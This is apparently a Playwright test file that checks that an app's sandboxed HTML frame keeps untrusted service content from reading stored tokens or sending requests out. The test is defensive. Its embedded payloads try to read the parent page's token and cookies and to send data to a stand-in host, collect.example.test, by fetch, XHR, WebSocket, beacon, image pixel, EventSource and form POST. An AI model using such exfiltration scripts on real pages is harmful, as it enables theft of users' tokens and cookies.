// The web frame of HtmlView in a real browser: a page of the app's origin keeps a token in its
// storage; the HTML text, framed with the very sandbox and document HtmlView renders, tries to read it.
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser, Page } from 'playwright-core';

import { FRAME_SANDBOX, htmlDocument } from '../app/components/HtmlViewDocument';
import { CONTENT_VIEWPORT, SERVICE_CONTENT_STYLE } from '../app/components/HtmlViewStyles';
import { closePages, launchBrowser, openPhone, screenshot } from './harness/browser';

const TOKEN = 'app-token-7f3a9c';

// HTML "from the service": it looks for the app's secrets, reports what it found, then grows by 600.
const PROBE = `
<div style="height:400px;overflow:hidden;background:linear-gradient(#1879F5,#8CC4FF)">
  <p style="margin:0;padding:16px;color:#fff">代理记账服务说明：建账、记账、报税一站办理。</p>
</div>
<script>
  function attempt(read) { try { return { value: String(read()) }; } catch (e) { return { error: e.name }; } }
  parent.postMessage({
    probe: {
      parentStorage: attempt(function () { return parent.localStorage.getItem('token'); }),
      ownStorage: attempt(function () { return localStorage.getItem('token'); }),
      parentDocument: attempt(function () { return parent.document.cookie; }),
      ownCookie: attempt(function () { return document.cookie; }),
      origin: attempt(function () { return window.origin; }),
    },
  }, '*');
  setTimeout(function () {
    var more = document.createElement('div');
    more.style.height = '600px';
    document.body.appendChild(more);
  }, 300);
</script>`;

// HTML "from the service" that tries every way out of the frame, then reports that it tried.
const ELSEWHERE = 'http://collect.example.test';
/**
 * The markup tries the loads that need no script, and the script tries the rest. An attempt that
 * throws is kept as its name, a colon and the error's name, so each leaves one entry either way.
 * The list is posted last, so its arrival means that all attempts have run. A rejected `fetch` is
 * swallowed, as it comes too late for the try block.
 */
const TALKER = `
<p>服务介绍：图文与视频。</p>
<img id="own" src="/pic/own.png" alt="">
<img src="${ELSEWHERE}/img.png?leak=1" alt="">
<iframe src="${ELSEWHERE}/frame"></iframe>
<link rel="stylesheet" href="${ELSEWHERE}/style.css">
<form id="post" method="post" action="${ELSEWHERE}/form"><input name="leak" value="1"></form>
<script src="${ELSEWHERE}/script.js"></script>
<script>
  var tried = [];
  function attempt(name, run) { try { run(); tried.push(name); } catch (e) { tried.push(name + ':' + e.name); } }
  attempt('fetch', function () { fetch('${ELSEWHERE}/fetch?leak=1', { method: 'POST', body: 'x', mode: 'no-cors' }).catch(function () {}); });
  attempt('xhr', function () { var x = new XMLHttpRequest(); x.open('POST', '${ELSEWHERE}/xhr'); x.send('x'); });
  attempt('websocket', function () { new WebSocket('ws://collect.example.test/ws'); });
  attempt('beacon', function () { navigator.sendBeacon('${ELSEWHERE}/beacon', 'x'); });
  attempt('image', function () { new Image().src = '${ELSEWHERE}/pixel.gif?leak=1'; });
  attempt('eventsource', function () { new EventSource('${ELSEWHERE}/events'); });
  attempt('form', function () { document.getElementById('post').submit(); });
  parent.postMessage({ tried: tried }, '*');
</script>`;

/**
 * Makes a whole document fit into a double-quoted `srcdoc`; the browser undoes it when it reads
 * the attribute. The ampersand goes first: the other way round, a quote would become `&quot;` and
 * then `&amp;quot;`, and the frame would get the wrong text.
 */
const attribute = (text: string) => text.replace(/&/g, '&amp;').replace(/"/g, '&quot;');

/** The page's script that keeps what the frame posts: heights as numbers, the probes' findings. */
const COLLECT_FRAME_MESSAGES = `  window.heights = [];
  window.probes = [];
  addEventListener('message', function (event) {
    if (event.source !== document.getElementById('frame').contentWindow) return;
    if (typeof event.data === 'number') window.heights.push(event.data);
    else window.probes.push(event.data);
  });`;

/** The app's page with one service HTML in the frame HtmlView builds. */
const framePage = (
  html: string,
  mediaSources?: string[],
) => `<!DOCTYPE html><html><head><meta charset="utf-8"></head>
<body style="margin:0">
<script>
${COLLECT_FRAME_MESSAGES}
</script>
<iframe id="frame" style="border:0;width:350px;height:480px;display:block;margin:20px"
  sandbox="${FRAME_SANDBOX}"
  srcdoc="${attribute(htmlDocument({ html, style: SERVICE_CONTENT_STYLE, autoHeight: true, mediaSources }))}"></iframe>
</body></html>`;

const PICTURE = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==',
  'base64',
);

/**
 * The order inside the body matters. The token is stored and the message listener added before the
 * frame is parsed, so the probe has something to find and none of its messages arrives unheard.
 */
const APP_PAGE = `<!DOCTYPE html><html><head><meta charset="utf-8"></head><body style="margin:0">
<script>
  localStorage.setItem('token', ${JSON.stringify(TOKEN)});
  document.cookie = 'token=${TOKEN}';
${COLLECT_FRAME_MESSAGES}
</script>
<iframe id="frame" style="border:0;width:350px;height:480px;display:block;margin:20px"
  sandbox="${FRAME_SANDBOX}"
  srcdoc="${attribute(
    htmlDocument({ html: PROBE, style: SERVICE_CONTENT_STYLE, viewport: CONTENT_VIEWPORT, autoHeight: true }),
  )}"></iframe>
</body></html>`;

let browser: Browser;
let server: http.Server;
let origin: string;

beforeAll(async () => {
  server = http.createServer((req, res) => {
    if (req.url === '/pic/own.png') {
      res.writeHead(200, { 'Content-Type': 'image/png' });
      res.end(PICTURE);
      return;
    }
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    // The talker page is built per request because `origin` is known only once the server listens.
    // Any other path, `/settled` included, is answered with the app page.
    res.end(req.url === '/talker' ? framePage(TALKER, [origin]) : APP_PAGE);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  browser = await launchBrowser();
});

afterEach(() => closePages(browser));

afterAll(async () => {
  // The browser goes first: the server's `close` calls back only when its connections have ended,
  // and an open browser may still hold some.
  await browser?.close();
  await new Promise((resolve) => server?.close(resolve));
});

/**
 * Takes a copy of what the page has collected so far, without waiting. `T` is the caller's word
 * for the shape; nothing checks it.
 */
const read = <T>(page: Page, name: 'heights' | 'probes') =>
  page.evaluate((key) => (window as unknown as Record<string, unknown>)[key], name) as Promise<T>;

describe('the HTML frame on the web', () => {
  it('keeps script in the HTML away from the app storage, and reports its height as it grows', async () => {
    const { page, console: lines } = await openPhone(browser, origin, { policy: true });
    await page.waitForFunction(() => (window as unknown as { probes: unknown[] }).probes.length > 0);
    const [{ probe }] = await read<{ probe: Record<string, { value?: string; error?: string }> }[]>(
      page,
      'probes',
    );

    // The app's own page does hold the token.
    await expect(page.evaluate(() => localStorage.getItem('token'))).resolves.toBe(TOKEN);
    // An error is required, not just a missing token. If storage could be reached but held no
    // token, `String(null)` would be reported as the value "null", and these checks would fail as
    // they should.
    expect(probe.parentStorage).toEqual({ error: 'SecurityError' });
    expect(probe.ownStorage).toEqual({ error: 'SecurityError' });
    expect(probe.parentDocument).toEqual({ error: 'SecurityError' });
    // Covers every finding at once, including the frame's own cookie, which has no check of its
    // own.
    expect(JSON.stringify(probe)).not.toContain(TOKEN);
    // A sandboxed frame without the right to its page's origin gets an opaque one, which is
    // written as the string "null".
    expect(probe.origin).toEqual({ value: 'null' });

    // 400 is the fixed height of the probe's block. After 300 ms its script adds 600, so 1000 must
    // follow; a frame that reported its height only once would leave the second wait hanging.
    await page.waitForFunction(() => (window as unknown as { heights: number[] }).heights.includes(400));
    await page.waitForFunction(() => (window as unknown as { heights: number[] }).heights.includes(1000));
    const heights = await read<number[]>(page, 'heights');
    // The page keeps anything of type number, and NaN and Infinity are numbers too, so finiteness
    // is checked here.
    expect(heights.every((height) => Number.isFinite(height))).toBe(true);
    expect(heights.indexOf(400)).toBeLessThan(heights.indexOf(1000));
    await screenshot(page, 'htmlview-frame');
    expect(lines.filter((line) => line.startsWith('pageerror'))).toEqual([]);
  });

  it('lets no request leave the frame but the pictures of the service', async () => {
    // Starts on the blank page so that the route and the socket listener are in place before the
    // frame sends its first request.
    const { page, console: lines } = await openPhone(browser, 'about:blank', { policy: true });
    const requests: string[] = [];
    const sockets: string[] = [];
    // Every request of the page and its frame passes here; none to another host is let through.
    await page.context().route('**/*', (route) => {
      // Recorded before the decision, so an aborted request is in the list as well: the empty list
      // expected below means that none was sent, not just that none arrived.
      requests.push(route.request().url());
      return route.request().url().startsWith(origin) ? route.continue() : route.abort();
    });
    // WebSocket connections do not pass through `route`, so they are collected separately.
    page.on('websocket', (socket) => sockets.push(socket.url()));
    await page.goto(`${origin}/talker`);
    await page.waitForFunction(() => (window as unknown as { probes: unknown[] }).probes.length > 0);
    const [{ tried }] = await read<{ tried: string[] }[]>(page, 'probes');
    // The script ran every attempt (the policy stops the traffic, not the script).
    expect(tried.map((name) => name.split(':')[0])).toEqual([
      'fetch',
      'xhr',
      'websocket',
      'beacon',
      'image',
      'eventsource',
      'form',
    ]);
    const frame = page.frameLocator('#frame');
    // Gives false while the picture is loading, 0 if it is broken and its width of 1 once loaded.
    // This shows that the frame still lets the service's own pictures in and does not simply block
    // everything.
    await expect(
      frame.locator('#own').evaluate((image: HTMLImageElement) => image.complete && image.naturalWidth),
    ).resolves.toBe(1);
    await page.waitForFunction(() => (window as unknown as { heights: number[] }).heights.length > 0);
    // Give the browser a round trip to send anything it still meant to.
    await page.evaluate(() => fetch('/settled').then((reply) => reply.text()));
    expect(requests.filter((url) => !url.startsWith(origin))).toEqual([]);
    expect(sockets).toEqual([]);
    await screenshot(page, 'htmlview-fenced');
    expect(lines.filter((line) => line.startsWith('pageerror'))).toEqual([]);
  });
});
